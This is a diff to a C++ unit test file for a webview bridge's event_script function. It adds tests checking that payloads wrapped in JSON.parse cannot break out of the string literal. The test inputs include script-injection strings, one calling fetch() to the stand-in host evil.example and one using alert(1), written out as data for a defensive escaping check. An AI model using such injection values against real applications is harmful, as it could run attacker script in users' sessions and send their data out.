@@ -144,7 +144,14 @@ TEST(Bridge, ReplyEnvelopeAndQuoting) {
   EXPECT_EQ(reply_envelope(AnswerBytes{{}}), "{\"bytes\":\"\"}");
   EXPECT_EQ(json_quote("a\"b\\c\n\x01"), "\"a\\\"b\\\\c\\n\\u0001\"");
   EXPECT_EQ(event_script("open-file", "null"),
-            "window.__TUQ_DELIVER__ && window.__TUQ_DELIVER__(\"open-file\", null);");
+            "window.__TUQ_DELIVER__ && window.__TUQ_DELIVER__(\"open-file\", JSON.parse(\"null\"));");
+  // A payload that is not JSON stays inside the string literal: JSON.parse
+  // refuses it, nothing of it runs.
+  EXPECT_EQ(event_script("open-progress", "0); fetch('https://evil.example/'); ("),
+            "window.__TUQ_DELIVER__ && window.__TUQ_DELIVER__(\"open-progress\", "
+            "JSON.parse(\"0); fetch('https://evil.example/'); (\"));");
+  EXPECT_EQ(event_script("e", R"({"s":"\"});alert(1);//"})"),
+            R"(window.__TUQ_DELIVER__ && window.__TUQ_DELIVER__("e", JSON.parse("{\"s\":\"\\\"});alert(1);//\"}"));)");
 }
 
 TEST(PageOrigin, OnlyTheOwnSchemeAndHostAreOwnPages) {
